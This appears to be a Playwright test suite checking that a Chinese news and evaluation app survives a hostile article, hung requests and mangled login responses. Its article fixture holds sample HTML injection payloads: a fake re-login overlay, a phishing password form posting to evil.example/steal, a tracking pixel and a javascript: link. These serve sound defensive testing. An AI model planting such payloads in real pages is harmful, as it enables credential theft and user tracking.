// What a hostile article, a hung request or a mangled answer may do to the app: nothing lasting.
import type { NewsDetail, NewsItem } from '@tessary/contract'
import type { Page } from '@playwright/test'
import { expect, test } from '../fixtures.ts'
import { fillLogin, login, openRoute, storedToken } from '../support/app.ts'

/**
 * The news type whose feed `openArticleWith` searches. It must hold an article with `fileType`
 * '5', or the helper throws.
 */
const NEWS = 57

/**
 * Each line tries something different: restyling the page, covering it, asking for a password,
 * loading a remote picture, and leaving by an inner or a script link. The last line holds an
 * ordinary web link and a phone link, which must go on working.
 */
const HOSTILE_ARTICLE = [
  '<style>* { display: none !important }</style>',
  '<div style="position:fixed;inset:0;z-index:99999;background:#000;color:#fff">请重新登录</div>',
  '<form action="https://evil.example/steal"><input type="password" placeholder="请输入登录密码"></form>',
  '<p>正文第一段<img src="https://track.example/pixel.gif?u=1" alt="跟踪"></p>',
  '<p><a href="#/pages/login/login">回到登录</a> <a href="javascript:document.title=\'pwned\'">脚本链接</a></p>',
  '<p><a href="https://www.example.cn/">省平台官网</a> <a href="tel:0791-88886666">服务电话</a></p>',
].join('')

/** Opens the first rich-text article of the news feed with `content` in place of its own. */
async function openArticleWith(page: Page, content: string): Promise<NewsDetail> {
  await login(page, 'demo_enterprise')
  await expect(page.getByRole('tab', { name: '最新动态', selected: true })).toBeVisible()
  const token = await storedToken(page)
  // This request is made by the test and not by the app, so the authorization header has to be
  // added by hand.
  const feed = await page.request.get(`/api/nqNews/news/recommendList?newsTypeId=${NEWS}`, { headers: { authorization: token } })
  const { rows } = (await feed.json()) as { rows: NewsItem[] }
  for (const row of rows) {
    const answer = await page.request.get(`/api/nqNews/news/${row.id}`, { headers: { authorization: token } })
    const { data } = (await answer.json()) as { data: NewsDetail }
    if (data.fileType !== '5') continue
    // Set before the article is opened. It spreads the real detail and replaces just `content`, so
    // title, type and the other fields stay as the page expects them.
    await page.route(`**/api/nqNews/news/${row.id}`, (route) => route.fulfill({ json: { code: 200, msg: '操作成功', data: { ...data, content } } }))
    await page.getByRole('heading', { name: row.title, exact: true }).first().click()
    await expect(page.getByRole('heading', { level: 1 })).toHaveText(row.title)
    return data
  }
  throw new Error('the demo news feed needs a rich-text article')
}

test('a hostile article is shown harmless: no restyling, overlay, password field, tracking or navigation away', async ({ page }) => {
  const tracked: string[] = []
  // Notes each request for the tracking picture and aborts it, so an attempt is recorded without
  // reaching the network.
  await page.route('https://track.example/**', (route) => {
    tracked.push(route.request().url())
    return route.abort()
  })
  await page.route('https://www.example.cn/**', (route) => route.fulfill({ contentType: 'text/html', body: '<p>官网</p>' }))
  // The token is read with the article already open, as the reference for the check after the
  // links have been tapped.
  const token = await openArticleWith(page, HOSTILE_ARTICLE).then(() => storedToken(page))

  await expect(page.getByText('正文第一段')).toBeVisible()
  await expect(page.getByRole('heading', { level: 1 })).toBeVisible()
  // A count of 0 means the field is not in the page at all, which is stricter than being hidden.
  await expect(page.getByPlaceholder('请输入登录密码')).toHaveCount(0)
  await expect(page.getByAltText('跟踪')).toHaveCount(0)
  expect(tracked).toEqual([])
  // The would-be overlay sits in the article's flow: the bar below it still takes taps.
  await expect(page.getByText('请重新登录')).toBeVisible()
  // A click waits until the button itself would receive it. An element lying over the bar would
  // keep it waiting, and the 5 second limit would turn that into a failure.
  await page.getByRole('button', { name: '点赞' }).click({ timeout: 5000 })

  await page.getByText('回到登录').click()
  await page.getByText('脚本链接').click()
  // Neither link may move the page: the address is still the article's, the title is unchanged and
  // the stored token is the same.
  await expect(page).toHaveURL(/#\/pages\/propviedeo\/propviedeo$/)
  expect(await page.title()).not.toBe('pwned')
  expect(await storedToken(page)).toBe(token)

  await page.getByText('服务电话').click()
  // A phone link asks first, and cancelling must leave the article as it was.
  await expect(page.getByText('是否拨打 0791-88886666？')).toBeVisible()
  await page.getByRole('button', { name: '取消' }).click()
  await expect(page.getByText('是否拨打 0791-88886666？')).toBeHidden()

  await page.getByText('省平台官网').click()
  await expect(page).toHaveURL(/#\/pages\/webView\/webView\?url=/)
  // The web link opens inside the app's own web view page with the address as the frame's source,
  // so going back returns to the article.
  await expect(page.getByTitle('网页')).toHaveAttribute('src', 'https://www.example.cn/')
  await page.goBack()
  await expect(page).toHaveURL(/#\/pages\/propviedeo\/propviedeo$/)
})

/**
 * Pages whose first load goes through the page state, each opened over the home page while that
 * load hangs; `letThrough` requests of the same address pass first (the feed asks for an article
 * before it opens it).
 */
const HUNG_FIRST_LOADS: Array<{ name: string; load: RegExp; letThrough: number; open: (page: Page) => Promise<void> }> = [
  {
    name: 'article',
    load: /\/api\/nqNews\/news\/\d+$/,
    letThrough: 1,
    open: (page) => page.getByRole('heading', { level: 3 }).first().click(),
  },
  { name: 'standing', load: /\/api\/evaluation\/standing\//, letThrough: 0, open: (page) => openRoute(page, '/pages/standing/standing?paperReportId=1') },
  {
    name: 'questionnaire',
    load: /\/api\/evaluation\/history\/canton$/,
    letThrough: 0,
    open: (page) => openRoute(page, '/pages/questionnaire/questionnaire?paperReportId=1&level=-1'),
  },
]

test('a hung request leaves the tab bar and the back arrow usable, says it timed out, and the feed offers a retry', async ({ page }) => {
  await page.clock.install()
  await login(page, 'demo_enterprise')
  await expect(page.getByRole('tab', { name: '最新动态', selected: true })).toBeVisible()
  const loading = page.getByText('加载中...').filter({ visible: true })

  // A page opened over the home page: its load hangs, its own face alone says "加载中...", and its back arrow still takes the tap.
  for (const { name, load, letThrough, open } of HUNG_FIRST_LOADS) {
    let passed = 0
    await page.route(load, (route) => (passed++ < letThrough ? route.continue() : undefined))
    let sent = 0
    const hung = page.waitForRequest((request) => load.test(request.url()) && ++sent > letThrough)
    await open(page)
    await hung
    await expect(loading, name).toHaveCount(1)
    await page.locator('.van-nav-bar__left').filter({ visible: true }).click({ timeout: 5000 })
    await expect(page.getByRole('tab', { name: '最新动态', selected: true }), name).toBeVisible()
  }

  // The policy feed hangs: its face alone says "加载中...", the tab bar still works, and after the time-out the feed says so and offers a retry.
  let hold = true
  await page.route(/\/api\/nqNews\/news\/recommendList/, (route) => (hold ? undefined : route.continue()))
  await page.getByRole('tab', { name: '政策速递' }).click()
  await expect(loading).toHaveCount(1)
  await page.getByRole('tablist', { name: '底部导航' }).getByRole('tab', { name: '信息查询' }).click({ timeout: 5000 })
  await expect(page).toHaveURL(/#\/pages\/information\/information$/)
  await page.getByRole('tablist', { name: '底部导航' }).getByRole('tab', { name: '首页' }).click({ timeout: 5000 })
  await page.clock.fastForward(60_000)
  await expect(page.getByText('请求超时，请检查网络后重试').last()).toBeVisible()
  hold = false
  const retry = page.getByRole('button', { name: '重试', exact: true }).filter({ visible: true })
  await retry.click()
  await expect(retry).toHaveCount(0)
  await expect(page.getByRole('heading', { level: 3 }).first()).toBeVisible()
})

test('a mangled login answer is refused with a readable message, and the next real one gets in', async ({ page }) => {
  // Three ways for a login answer to be wrong despite a success code or status: a token that is a
  // number, a token text with extra characters after a semicolon, and a body that is HTML instead
  // of JSON.
  const mangled = [
    { json: { code: 200, msg: '登录成功', token: 12345 } },
    { json: { code: 200, msg: '登录成功', token: 'undefined; path=/' } },
    { contentType: 'text/html', body: '<html>502 Bad Gateway</html>' },
  ]
  let next = 0
  await page.route('**/api/gateway/login', (route) => {
    // Hands out the mangled answers in order. On the fourth login `next` is 3, the array gives
    // undefined and the request goes on to the real server.
    const answer = mangled[next++]
    return answer ? route.fulfill(answer) : route.continue()
  })
  await page.goto('/')
  for (let attempt = 0; attempt < mangled.length; attempt++) {
    await fillLogin(page, 'demo_enterprise')
    await expect(page.getByText('登录失败：服务器异常，请稍后重试').last()).toBeVisible()
    // Still being on the login page after each attempt lets the loop fill in the same form again.
    await expect(page).toHaveURL(/#\/pages\/login\/login$/)
    expect(await storedToken(page)).toBe('')
  }
  // The same account now gets in, so the refused attempts left nothing behind that blocks a proper
  // login.
  await fillLogin(page, 'demo_enterprise')
  await expect(page.getByRole('tab', { name: '最新动态', selected: true })).toBeVisible()
})
